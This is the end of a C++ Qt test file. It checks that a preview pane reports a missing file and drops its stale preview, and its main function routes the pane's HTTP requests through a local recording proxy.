        // Called directly, since Generate would write the file first. The suffix makes a path in
        // the same folder at which nothing exists.
        pane()->showPreview(resultPath() + QStringLiteral(".gone"));
        QTRY_COMPARE(shown.size(), 1);
        // The pane's text names the file it could not read, and the banner of the file before it
        // is gone, so the old preview cannot pass for the new one.
        QVERIFY(pane()->toPlainText().contains(QStringLiteral("result.html.gone")));
        QVERIFY(images()->frame(gameTracker).isNull());
        QCOMPARE(m_boxes, QStringList());
    }
};

// The order matters. The application comes first because the proxy and the window need it; the
// proxy must exist before its port can be put into the environment; and the variables must be set
// before a pane makes its first request. Destruction runs the other way, so the test goes before
// the proxy it refers to.
int main(int argc, char** argv)
{
    TestApplication app(argc, argv);
    RecordingProxy proxy;
    // The desktop's proxy setting, which the pane follows as a browser does.
    qputenv("http_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
    qputenv("https_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
    // An exemption inherited from the desktop could send requests past the proxy, where they would
    // be neither answered nor recorded.
    qunsetenv("no_proxy");
    PreviewTest test(proxy);
    return QTest::qExec(&test, argc, argv);
}

#include "PreviewTest.moc"
